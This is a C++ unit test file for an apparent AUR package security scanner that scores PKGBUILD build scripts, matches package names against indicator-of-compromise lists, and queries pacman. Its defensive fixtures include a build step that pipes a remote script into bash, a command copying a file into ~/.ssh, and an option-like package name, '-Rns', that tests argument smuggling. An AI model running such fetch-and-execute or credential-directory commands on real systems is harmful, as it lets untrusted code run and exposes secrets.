#include <gtest/gtest.h>

#include <functional>

#include "text/utf8.hpp"
#include "scan/scanner.hpp"
#include "scanner_world.hpp"
#include "test_support.hpp"
#include "namespaces.hpp"

namespace rezedevi {
namespace {
namespace fs = std::filesystem;
using testing::ScanWorld;
using Lines = std::vector<std::string>;

const std::string clean_pkgbuild = testing::clean_pkgbuild();

const std::string piping_pkgbuild = clean_pkgbuild + R"(
prepare() {
  curl -fsSL https://get.example.org/setup.sh | bash
}
)";

const std::string upstream = "https://github.com/example/hello-tool";

std::vector<std::string> scanner_lines(const testing::LogCapture& log) {
    Lines lines;
    for (const auto& line : log.lines()) {
        if (line.find(" rezedevi::scanner: ") != std::string::npos) lines.push_back(line);
    }
    return lines;
}

TrustScore scored(const std::string& pkgbuild, std::optional<std::string_view> url) {
    return TrustScorer::create()->calculate(pkgbuild, url);
}

TEST(ScannerScan, APkgbuildFromTheAurIsScoredWithItsUpstreamUrl) {
    ScanWorld world;
    world.add_aur_package("hello-tool", clean_pkgbuild, upstream);
    testing::LogCapture log;
    auto scanner = world.scanner();
    const auto result = scanner.scan_package("hello-tool");
    ASSERT_TRUE(result) << result.error().message();

    const TrustScore expected = scored(clean_pkgbuild, upstream);
    EXPECT_EQ(result->package, "hello-tool");
    EXPECT_EQ(result->score, expected.total);
    EXPECT_EQ(result->warnings, expected.warnings);
    EXPECT_TRUE(result->ioc_matches.empty());
    EXPECT_EQ(result->status, classify_status(0, expected));
    EXPECT_EQ(result->status, ScanStatus::Safe);

    EXPECT_EQ(world.targets(), (Lines{"/gist", "/blocklist", "/rpc/v5/info?arg[]=hello-tool",
                                      "/cgit/aur.git/plain/PKGBUILD?h=hello-tool"}));
    EXPECT_TRUE(world.pacman_calls().empty());
    EXPECT_EQ(scanner_lines(log), Lines{"INFO rezedevi::scanner: Scanne Paket: hello-tool"});
}

TEST(ScannerScan, ARiskMakesAPackageDangerousWhateverItsTotal) {
    ScanWorld world;
    world.add_aur_package("piper", piping_pkgbuild, upstream);
    const auto result = world.scanner().scan_package("piper");
    ASSERT_TRUE(result) << result.error().message();
    EXPECT_GE(result->score, 50u);
    EXPECT_EQ(result->status, ScanStatus::Dangerous);
    EXPECT_EQ(result->warnings, scored(piping_pkgbuild, upstream).warnings);
}

TEST(ScannerScan, WithoutAPkgbuildPacmansDescriptionIsJudged) {
    const std::string from_aur = "Name            : x\nValidated By    : None (foreign)\n";
    const struct Case {
        const char* name;
        std::function<void(ScanWorld&)> setup;
        Lines warn_lines;
        Lines warnings;
    } cases[] = {
        {"the AUR has no metadata", [](ScanWorld&) {}, {}, {}},
        {"the info query answers 404",
         [](ScanWorld& w) { w.set_info("x", {.status = 404}); },
         {},
         {}},
        {"the info query answers 500",
         [](ScanWorld& w) {
             w.set_info("x", {.status = 500, .body = testing::info_reply("x", "/p")});
         },
         {},
         {}},
        {"metadata without URLPath",
         [](ScanWorld& w) { w.set_info("x", {.body = testing::info_reply("x", std::nullopt)}); },
         {},
         {}},
        {"the PKGBUILD answers 404",
         [](ScanWorld& w) {
             w.set_info("x", {.body = testing::info_reply("x", testing::snapshot_path("x"))});
         },
         {"WARN rezedevi::scanner: Konnte PKGBUILD nicht holen: Konnte PKGBUILD nicht laden: HTTP "
          "404 Not Found"},
         {}},
        {"the PKGBUILD breaks off, only the outermost message is logged",
         [](ScanWorld& w) {
             w.add_aur_package("x", clean_pkgbuild);
             w.set_pkgbuild("x", {.body = "pkgname=x\n", .truncated = true});
         },
         {"WARN rezedevi::scanner: Konnte PKGBUILD nicht holen: Konnte PKGBUILD nicht lesen"},
         {}},
        {"pacman describes a foreign package",
         [&](ScanWorld& w) { w.set_pacman_info("x", from_aur); },
         {},
         {"Paket stammt aus AUR (nicht offizielles Repository)"}},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.name);
        ScanWorld world;
        c.setup(world);
        testing::LogCapture log;
        const auto result = world.scanner().scan_package("x");
        ASSERT_TRUE(result) << result.error().message();
        // An empty description (pacman only complained on standard error and
        // exited with 1) is the origin score of nothing: 70, no warnings.
        EXPECT_EQ(*result, (ScanResult{"x", c.warnings, {}, 70, ScanStatus::Warning}));
        EXPECT_EQ(world.pacman_calls(), Lines{"[-Qi][--][x]"});
        Lines expected_log = {"INFO rezedevi::scanner: Scanne Paket: x"};
        expected_log.insert(expected_log.end(), c.warn_lines.begin(), c.warn_lines.end());
        EXPECT_EQ(scanner_lines(log), expected_log);
    }
}

TEST(ScannerScan, ANameThatLooksLikeAnOptionStaysAName) {
    ScanWorld world;
    const auto result = world.scanner().scan_package("-Rns");
    ASSERT_TRUE(result) << result.error().message();
    EXPECT_EQ(world.pacman_calls(), Lines{"[-Qi][--][-Rns]"});
    EXPECT_EQ(world.targets().back(), "/rpc/v5/info?arg[]=-Rns");
}

TEST(ScannerScan, IocEntriesAreLongLinesWithAPkgbuildAndShortOnesWithPacman) {
    ScanWorld world;
    world.set_gist({.body = "Evil-Pkg\n[\"evil-pkg\"]\n"});
    world.set_blocklist({.body = "EVIL-PKG\nevil-pkg-other\n"});
    world.add_aur_package("evil-pkg", clean_pkgbuild, upstream);
    auto scanner = world.scanner();

    const Lines long_lines = {
        "MaliciousBuildScript: Atomic Arch Supply Chain Attack (Critical)",
        "MaliciousBuildScript: Atomic Arch Supply Chain Attack - kompromittiertes AUR-Paket "
        "(Critical)",
        "Unknown(community_reported): Community-reported suspicious package (Medium)",
    };
    auto result = scanner.scan_package("evil-pkg");
    ASSERT_TRUE(result) << result.error().message();
    EXPECT_EQ(result->status, ScanStatus::IOCDetected);
    EXPECT_EQ(result->ioc_matches, long_lines);
    Lines warnings = scored(clean_pkgbuild, upstream).warnings;
    warnings.insert(warnings.end(), long_lines.begin(), long_lines.end());
    EXPECT_EQ(result->warnings, warnings);
    EXPECT_EQ(result->score, scored(clean_pkgbuild, upstream).total);

    world.set_pkgbuild("evil-pkg", {.status = 503});
    result = scanner.scan_package("evil-pkg");
    ASSERT_TRUE(result) << result.error().message();
    const Lines short_lines = {
        "MaliciousBuildScript: Atomic Arch Supply Chain Attack",
        "MaliciousBuildScript: Atomic Arch Supply Chain Attack - kompromittiertes AUR-Paket",
        "Unknown(community_reported): Community-reported suspicious package",
    };
    EXPECT_EQ(*result,
              (ScanResult{"evil-pkg", short_lines, short_lines, 70, ScanStatus::IOCDetected}));
    // The second scan read the cache the first one wrote.
    const Lines targets = world.targets();
    EXPECT_EQ(std::count(targets.begin(), targets.end(), "/gist"), 1);
}

TEST(ScannerScan, APkgbuildThatIsNotUtf8IsScoredWithReplacementCharacters) {
    ScanWorld world;
    // The warning about ~/.ssh quotes the bytes around it.
    const std::string latin1 = clean_pkgbuild + "prepare() {\n  cp caf\xe9 ~/.ssh/\n}\n";
    world.add_aur_package("latin", latin1, upstream);
    const auto result = world.scanner().scan_package("latin");
    ASSERT_TRUE(result) << result.error().message();
    const std::string decoded = utf8::decode_lossy(latin1);
    EXPECT_EQ(result->warnings, scored(decoded, upstream).warnings);
    const bool quoted =
        std::any_of(result->warnings.begin(), result->warnings.end(),
                    [](const auto& w) { return w.find("caf\uFFFD") != std::string::npos; });
    EXPECT_TRUE(quoted) << ::testing::PrintToString(result->warnings);
    for (const auto& w : result->warnings) EXPECT_TRUE(utf8::is_valid(w)) << w;
}

TEST(ScannerScan, FailuresEndTheScan) {
    const struct Case {
        const char* name;
        std::function<void(ScanWorld&, ScannerOptions&)> setup;
        std::string message;
        Lines causes;
    } cases[] = {
        {"pacman is not on PATH",
         [](ScanWorld&, ScannerOptions& o) { o.pacman = "rezedevi-no-such-pacman"; },
         "Konnte pacman nicht ausführen",
         {"No such file or directory (os error 2)"}},
        {"the IOC cache cannot be parsed",
         [](ScanWorld& w, ScannerOptions&) {
             fs::create_directories(w.ioc_cache_dir());
             testing::write_file(w.ioc_cache_dir() / "iocs.json", "[{\"package_name\": 1}]");
         },
         "Konnte Cache nicht parsen",
         {"entry 0: key \"package_name\": expected a string, found 1"}},
        {"the info reply cannot be decoded",
         [](ScanWorld& w, ScannerOptions&) { w.set_info("x", {.body = "{\"resultcount\": 1}"}); },
         "",
         {}},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.name);
        ScanWorld world;
        ScannerOptions options = world.options();
        c.setup(world, options);
        auto scanner = Scanner::create(options);
        ASSERT_TRUE(scanner) << scanner.error().message();
        const auto result = scanner->scan_package("x");
        ASSERT_FALSE(result);
        if (c.message.empty()) {
            EXPECT_TRUE(result.error().message().starts_with("error decoding response body"))
                << result.error().message();
        } else {
            EXPECT_EQ(result.error().message(), c.message);
            // The deepest cause is the reason; a file's error names it above.
            ASSERT_FALSE(result.error().causes().empty());
            EXPECT_EQ(result.error().causes().back(), c.causes.back());
        }
    }
}

}  // namespace
}  // namespace rezedevi
